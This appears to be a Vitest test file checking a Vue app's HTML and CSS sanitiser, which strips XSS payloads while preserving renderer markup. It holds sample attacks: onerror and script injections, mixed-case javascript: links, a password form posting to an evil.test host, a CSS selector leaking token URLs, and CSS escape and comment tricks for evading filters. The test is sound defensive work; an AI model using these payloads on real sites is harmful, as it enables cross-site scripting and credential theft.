/*
 * Feeds outside HTML and CSS through the sanitiser and checks both directions: active or
 * page-breaking content has to go, while the markup that renderHtml produces has to survive
 * unchanged. One part mounts small Vue components, so the text takes the same route to the DOM as
 * in the app; the rest calls safeHtml and safeStyle directly and inspects the parsed result.
 * Scripts in the samples would write a number to globalThis.__pwned, a flag shared by the tests,
 * so it must stay undefined throughout. Comparisons with renderer output go through a plain div,
 * parsed without the sanitiser.
 */
import { describe, expect, it } from 'vitest'
import { defineComponent } from 'vue'
import { mount } from '@vue/test-utils'
import { prepareSafeHtml, safeHtml, safeStyle, vSafeHtml } from '@/utils/safeHtml'
import { renderHtml, templates } from '@/utils/markdown/render'
import { richTextHtml } from '@/utils/html'
import styles from '../../fake-service/fixtures/styles.json'
import type { ContentNode } from '@/utils/markdown/types'

// The two ways the app puts outside HTML on screen.
const WithVHtml = defineComponent({
  props: { html: { type: String, default: '' } },
  methods: { safeHtml },
  template: '<div class="answer" v-html="safeHtml(html)"></div>',
})
/**
 * The template hands the raw string to the directive without calling safeHtml itself, so whatever
 * is missing from the DOM here was removed by the directive. The local key safeHtml is what makes
 * the name v-safe-html resolve in this template.
 */
const WithDirective = defineComponent({
  directives: { safeHtml: vSafeHtml },
  props: { html: { type: String, default: '' } },
  template: '<div class="answer" v-safe-html="html"></div>',
})

// The directive with its text sanitised ahead, in the task before the screen update.
const WithPrepared = defineComponent({
  directives: { safeHtml: vSafeHtml },
  props: { html: { type: String, default: '' } },
  // Runs before the first render, so the text is prepared by the time the directive mounts with
  // the same string.
  beforeMount() { prepareSafeHtml(this.html) },
  // Vue has already assigned the new prop when this hook runs but has not patched the DOM, so
  // this.html is the incoming text, not the one on screen.
  beforeUpdate() { prepareSafeHtml(this.html) },
  template: '<div class="answer" v-safe-html="html"></div>',
})

/**
 * Mixes things that must vanish with things that must stay, so a sanitiser that simply returns
 * nothing fails too. The three images are told apart by address: a relative one, a data: one and
 * an https one, in that order, which the src check below relies on.
 */
const ANSWER =
  '<p>答案<b>要点</b></p>' +
  '<img src=x onerror="globalThis.__pwned = 1">' +
  '<script>globalThis.__pwned = 2</script>' +
  '<a href="javascript:globalThis.__pwned = 3">点我</a>' +
  '<a href=" JaVaScRiPt:alert(1)">大小写</a>' +
  '<iframe src="https://evil.test/"></iframe>' +
  '<p onclick="alert(1)" style="color:red">段落</p>' +
  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">' +
  '<img src="https://pics.test/ok.png" onload="alert(1)">' +
  '<svg><a xlink:href="javascript:alert(1)"><text>s</text></a></svg>'

/**
 * Walks the descendants of root, not root itself. It also passes on an empty element, so callers
 * need their own checks that the wanted content is still there.
 */
function expectHarmless(root: Element) {
  expect(root.querySelector('script, iframe, object, embed')).toBeNull()
  for (const el of root.querySelectorAll('*')) {
    for (const name of el.getAttributeNames()) {
      expect(name.startsWith('on'), `${el.tagName} ${name}`).toBe(false)
      // Leading spaces and letter case are ignored because browsers ignore them in a link address:
      // " JaVaScRiPt:alert(1)" from the sample would still count as a script address. The non-null
      // assertion holds since the name was just read from this element.
      expect(/^\s*javascript:/i.test(el.getAttribute(name)!), `${el.tagName} ${name}`).toBe(false)
    }
  }
  for (const img of root.querySelectorAll('img')) {
    const src = img.getAttribute('src')
    // An image that lost its address may remain as an element, so a null src is accepted; a src
    // that is present must be http or https.
    if (src !== null) expect(src).toMatch(/^https?:/)
  }
}

// The same test body runs for each route, so a difference between the routes shows up as one named
// failure. Only the first column goes into the title.
describe.each([
  ['v-html through safeHtml', WithVHtml],
  ['v-safe-html', WithDirective],
  ['v-safe-html of a text prepared ahead', WithPrepared],
])('%s', (_name, component) => {
  it('keeps scripts, handlers, frames and script addresses of an AI answer out of the DOM', async () => {
    const wrapper = mount(component, { props: { html: ANSWER } })
    const root = wrapper.element as Element
    expectHarmless(root)
    expect(root.textContent).toContain('答案')
    expect(root.querySelector('b')?.textContent).toBe('要点')
    expect(root.querySelector('p[style]')?.getAttribute('style')).toBe('color:red')
    // All three images stay in place, but "x" and the data: address lose their src, which gives
    // null, null and then the https address.
    expect([...root.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, null, 'https://pics.test/ok.png'])
    // Each script in the samples writes a different number, so a failure here reports which one
    // ran.
    expect((globalThis as { __pwned?: number }).__pwned).toBeUndefined()

    // Covers the update path as well as the first mount. The await matters: Vue patches the DOM
    // asynchronously, and without it the checks would still read the old answer. The root element
    // is reused, so the reference taken above stays valid.
    await wrapper.setProps({ html: '<p>新的</p><img src=y onerror="globalThis.__pwned = 4">' })
    expect(root.querySelector('p')?.textContent).toBe('新的')
    expectHarmless(root)
  })
})

describe('safeHtml on a typeset writing', () => {
  // The ${title} inside the single-quoted template is literal text for the renderer to fill, not a
  // JavaScript substitution. Turning these quotes into backticks would break the sample.
  const content: ContentNode[] = [
    { id: 'node_01', type: 'title', depth: 2, value: '标题', style: { align: 'center' }, skin: { template: '<h2 data-number-pad="2">01 ${title}</h2>' } },
    { id: 'node_02', type: 'paragraph', skin: {}, children: [{ id: 'node_03', type: 'paragraph', value: '<p>正文<strong>粗</strong></p><ul><li><strong>点</strong>一</li></ul>', style: {}, skin: {} }] },
    { id: 'node_04', type: 'title', depth: 3, value: '小节', style: {}, skin: {} },
    { id: 'node_05', type: 'divider', style: {}, skin: {} },
    { id: 'node_06', type: 'image', src: 'https://pics.test/a.png', alt: '猫', style: { borderRadius: '5px' }, skin: {} },
    { id: 'node_07', type: 'image', src: '', alt: '狗', style: {}, skin: {} },
    { id: 'node_08', type: 'mpcard', style: {}, skin: {}, mpcard: { nickname: '号', headimg: 'https://pics.test/h.png', signature: '签名', bizid: 'Mz1', service_type: 1 } },
    { id: 'node_09', type: 'image-slide', style: {}, skin: {}, options: { images: ['https://pics.test/1.png'], direction: 'horizontal', gap: 4, borderRadius: 2, ratio: 1 } },
    { id: 'node_10', type: 'html', html: '<div class="raw" data-x="1">原样</div>', style: {}, skin: {} },
    { id: 'node_11', type: 'blockquote', value: '引用', style: {}, skin: {} },
    { id: 'node_12', type: 'image-text', style: {}, skin: { template: '<section class="it">图文</section>' } },
    { id: 'node_13', type: 'number', template_slot: true, style: {}, skin: { template: '<span data-number-pad="2">02</span>' } },
  ]
  // The font family contains double quotes, so its value has to survive being written into a style
  // attribute and parsed back.
  const formatter = {
    title: '',
    paragraph: '<section class="para">${paragraph}</section>',
    divider: '<hr style="border-top:1px dashed #ccc"/>',
    global: { body: { header: '<p class="head">头</p>', footer: '<p class="foot">尾</p>', style: { fontSize: '16px', fontFamily: '"PingFang SC", serif' } } },
  }
  // Rendered once while the tests are being collected, so an exception in renderHtml surfaces
  // there instead of inside the test.
  const html = renderHtml({ content, formatter, scene: 'MpWriting', usign: '10001' })

  it('keeps every section, style and marker', () => {
    // Parsing normalises markup, for example <hr/> is read back as <hr>. Comparing two parsed
    // trees leaves the sanitiser as the cause of a difference, where comparing with the raw string
    // would also report such rewriting.
    const plain = document.createElement('div')
    plain.innerHTML = html
    const wrapper = mount(WithDirective, { props: { html } })
    expect(wrapper.element.innerHTML).toBe(plain.innerHTML)

    const root = wrapper.element as Element
    expect(root.querySelector('[data-role="quorvel-body"]')?.getAttribute('data-usign')).toBe('10001')
    expect(root.querySelector<HTMLElement>('[data-role="quorvel-body-main"]')?.style.fontSize).toBe('16px')
    expect(root.querySelector('[data-role="quorvel-body-header"] .head')).not.toBeNull()
    expect(root.querySelector('[data-role="quorvel-body-footer"] .foot')).not.toBeNull()
    // Checks document order as well as presence. Three nodes are not expected in this list:
    // node_03, a child of node_02, and the two images node_06 and node_07; node_06 is looked up by
    // its id below.
    const kinds = [...root.querySelectorAll('[data-role="quorvel"]')].map((el) => `${el.id}:${el.getAttribute('data-role-node')}`)
    expect(kinds).toEqual([
      'node_01:title', 'node_02:paragraph', 'node_04:title', 'node_05:divider', 'node_08:mpcard',
      'node_09:image-slide', 'node_10:html', 'node_11:blockquote', 'node_12:image-text', 'node_13:number',
    ])
    expect(root.querySelector('#node_13')?.getAttribute('data-template-slot')).toBe('true')
    // The two markers come from the templates of node_01 and node_13.
    expect(root.querySelectorAll('[data-number-pad]')).toHaveLength(2)
    expect(root.querySelector('#node_06')?.getAttribute('data-img-alt')).toBe('猫')
    expect(root.querySelector('#node_06 img')?.getAttribute('style')).toBe('border-radius:5px')
    const card = root.querySelector('mp-common-profile')!
    expect(card.getAttribute('data-id')).toBe('Mz1')
    expect(card.getAttribute('draggable')).toBe('true')
    // The renderer turns the strong of the list item into a span with a textstyle attribute, so
    // that unusual attribute has to get through the sanitiser.
    expect(root.querySelector('li span[textstyle]')?.textContent).toBe('点')
  })
})

describe('safeHtml keeps only what a writing is typeset with', () => {
  // Parses the cleaned string into a detached div, so the checks look at the elements a browser
  // would build and not at the spelling of the string.
  const clean = (html: string) => {
    const root = document.createElement('div')
    root.innerHTML = safeHtml(html)
    return root
  }

  // The last column is a selector that must match nothing afterwards. Every row also carries a
  // paragraph that must stay; in the form row it sits inside the form, so the wrapper has to go
  // without taking its content along.
  it.each([
    ['a style sheet restyling the app', '<style>.van-tabbar{display:none}[src*="token"]{background:url(https://evil.test/)}</style><p>正文</p>', 'style'],
    ['an imported sheet', '<style>@import url(https://evil.test/a.css);</style><p>正文</p>', 'style'],
    ['a linked sheet', '<link rel="stylesheet" href="https://evil.test/a.css"><p>正文</p>', 'link'],
    ['a form posting a password off-site', '<form action="https://evil.test/steal" method="post"><p>正文</p><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
    ['other controls', '<p>正文</p><textarea>t</textarea><select><option>o</option></select>', 'textarea, select, option'],
    ['media', '<p>正文</p><video src="https://evil.test/v.mp4"></video><audio src="https://evil.test/a.mp3"></audio>', 'video, audio'],
    ['SVG with a script', '<p>正文</p><svg><script>globalThis.__pwned = 5</script><circle r="1"/></svg>', 'svg, script, circle'],
    ['base and meta', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><p>正文</p>', 'base, meta'],
    ['frames and objects', '<p>正文</p><iframe src="https://evil.test/"></iframe><object data="x"></object><embed src="x">', 'iframe, object, embed'],
  ])('drops %s', (_name, html, gone) => {
    const root = clean(html)
    expect(root.querySelector(gone)).toBeNull()
    expect(root.querySelector('p')?.textContent).toBe('正文')
    expect((globalThis as { __pwned?: number }).__pwned).toBeUndefined()
  })

  it.each([
    ['a fixed layer', 'position:fixed;inset:0;z-index:9999;background:#fff', 'inset:0;z-index:9999;background:#fff'],
    ['a sticky one in capitals', 'color:red; POSITION : Sticky ;top:0', 'color:red;top:0'],
    ['a fixed layer behind an escape', 'posi\\74ion: fixed;color:red', 'color:red'],
    ['a fixed layer behind a comment', 'position:/* x */fixed;color:red', 'color:red'],
    ['a fixed layer through a custom property', '--p: fixed; position: var(--p);color:red', 'color:red'],
    ['a picture from http', 'background:url(http://evil.test/p.png);color:red', 'color:red'],
    ['a script address', "background-image:url('javascript:alert(1)');color:red", 'color:red'],
    ['an inline page', 'background:url(data:text/html;base64,PHNjcmlwdD4=);color:red', 'color:red'],
    ['an inline page in capitals', 'background:url( DATA:TEXT/HTML,x);color:red', 'color:red'],
    ['an address behind an escape', 'background:u\\72l(http://evil.test/p.png);color:red', 'color:red'],
    ['a picture from http after an inline one', 'background:url(data:image/png;base64,AA),url(http://evil.test/p.png);color:red', 'color:red'],
    ['a picture from http after a comment mark inside a string', "background:url('data:image/png,/*'),url(http://evil.test/p.png) /* */;color:red", 'color:red'],
    ['a picture from http in an image set', 'background-image:image-set("http://evil.test/p.png" 1x);color:red', 'color:red'],
    ['a picture from http in a prefixed image set', "background-image:-webkit-image-set('https://pics.test/a.png' 1x, 'http://evil.test/p.png' 2x);color:red", 'color:red'],
    ['an expression', 'width:expression(alert(1));color:red', 'color:red'],
    ['an import', '@import url(https://evil.test/a.css);color:red', 'color:red'],
    ['a behaviour', 'behavior:url(x.htc);color:red', 'color:red'],
    ['a binding', '-moz-binding:url(https://evil.test/x.xml#x);color:red', 'color:red'],
  ])('drops %s from a style and keeps the rest', (_name, style, kept) => {
    expect(safeStyle(style)).toBe(kept)
    // The same style again as an attribute of real markup. Double quotes become &quot; so they do
    // not end the attribute early; the parser turns them back before the style is judged.
    expect(clean(`<section style="${style.replace(/"/g, '&quot;')}">正文</section>`).querySelector('section')?.getAttribute('style')).toBe(kept)
  })

  // Look-alikes of the dropped cases that must pass untouched: fixed as a background attachment
  // rather than a position, semicolons inside url(), which do not end a declaration, and a comment
  // mark inside a quoted string.
  it.each([
    'position:relative;top:2px',
    'position:absolute !important',
    'background-attachment:fixed;background-position:center',
    'background:url("https://pics.test/p.png") no-repeat;font-family:"\\5FAE\\8F6F\\96C5\\9ED1"',
    'background:url(data:image/png;base64,AAAA) no-repeat',
    `background-image:url("data:image/svg+xml;utf8,<svg xmlns='http://www.w3.org/2000/svg'><defs><linearGradient id='g'/></defs><rect fill='url(%23g)'/></svg>")`,
    "background:url('data:image/svg+xml;charset=utf-8,%3Csvg%3E%3C/svg%3E') center/cover,url(https://pics.test/p.png);content:'/*'",
    'margin:0;',
    'background-image:image-set("https://pics.test/a.png" 1x, url(data:image/png;base64,AA) 2x)',
  ])('keeps the style %s as written', (style) => {
    // Exact equality, so even the trailing semicolon of "margin:0;" and the spacing must come back
    // as they were.
    expect(safeStyle(style)).toBe(style)
  })

  it('shows a decoration a template draws as an inline SVG background, through the rich-text view too', () => {
    const svg = `data:image/svg+xml;utf8,<svg xmlns='http://www.w3.org/2000/svg' width='8' height='8'><circle r='4' fill='url(%23g)'/></svg>`
    const html = `<section style="background-image:url(&quot;${svg}&quot;);padding:8px"><p title="a<b">正文</p></section><svg><circle r="4"/></svg>`
    // The second pass sends the output of richTextHtml through the sanitiser, so both steps
    // together must leave the quoted background intact. The svg inside the style value stays, the
    // svg element in the markup goes, and the < in the title must not be taken for the start of a
    // tag.
    for (const shown of [html, richTextHtml(html)]) {
      const root = clean(shown)
      expect(root.querySelector('section')?.getAttribute('style')).toBe(`background-image:url("${svg}");padding:8px`)
      expect(root.querySelector('p')?.getAttribute('title')).toBe('a<b')
      expect(root.querySelector('svg, circle')).toBeNull()
      expect(root.textContent).toBe('正文')
    }
  })

  it('drops a style left with nothing, and keeps links, pictures and table parts', () => {
    const root = clean(
      '<section style="position:fixed">a</section><a href="https://ok.test/" title="t">链接</a>' +
        '<table><thead><tr><th colspan="2">头</th></tr></thead><tbody><tr><td rowspan="1">格</td></tr></tbody></table>' +
        '<pre><code class="language-js">x</code></pre><img src="https://pics.test/p.png" srcset="http://evil.test/p.png 2x">',
    )
    // The attribute itself must disappear, not stay behind empty.
    expect(root.querySelector('section')?.hasAttribute('style')).toBe(false)
    expect(root.querySelector('a')?.getAttribute('href')).toBe('https://ok.test/')
    expect(root.querySelector('th')?.getAttribute('colspan')).toBe('2')
    expect(root.querySelector('code')?.className).toBe('language-js')
    // srcset has to go along with its http address, while the https src remains.
    expect(root.querySelector('img')?.getAttributeNames().sort()).toEqual(['src'])
  })

  // Every template of the renderer and of the service's style kinds, with every node type.
  const kinds = [styles.default.title, styles.default.paragraph, styles.default.divider, ...styles.list]
  // One test per style, so a template that loses something is reported by its name and type.
  it.each(kinds.map((k) => [k.name, k.style_type, k.template] as const))('keeps everything of the style "%s" (%s)', (_name, type, template) => {
    // Later spreads win: MpWriting overrides None, and the computed key then puts the template
    // under test in the slot of its own type. The other slots keep their defaults, and global
    // comes last so that header, footer and body style are the same in each run.
    const formatter = { ...templates.None, ...templates.MpWriting, [type]: template, global: { body: { header: '<p>头</p>', footer: '<p>尾</p>', style: { fontSize: '16px' } } } }
    const content: ContentNode[] = [
      { id: 't', type: 'title', depth: 2, value: '标题', style: { align: 'left' }, skin: {} },
      { id: 's', type: 'title', depth: 3, value: '小节', style: {}, skin: {} },
      { id: 'p', type: 'paragraph', skin: {}, children: [{ id: 'l', type: 'paragraph', value: '<p>正文<strong>粗</strong><em>斜</em></p><ol><li><strong>一</strong></li></ol>', style: {}, skin: {} }] },
      { id: 'd', type: 'divider', style: {}, skin: {} },
      { id: 'q', type: 'blockquote', value: '<p>引</p>', style: {}, skin: {} },
      { id: 'i', type: 'image', src: 'https://pics.test/a.png', alt: '图', style: { borderRadius: '5px', width: '100%' }, skin: {} },
    ]
    const html = renderHtml({ content, formatter, usign: '1' })
    const plain = document.createElement('div')
    plain.innerHTML = html
    // Nothing may be lost or rewritten. A new style template using a tag, attribute or declaration
    // that the sanitiser drops fails here.
    expect(clean(html).innerHTML).toBe(plain.innerHTML)
  })
})
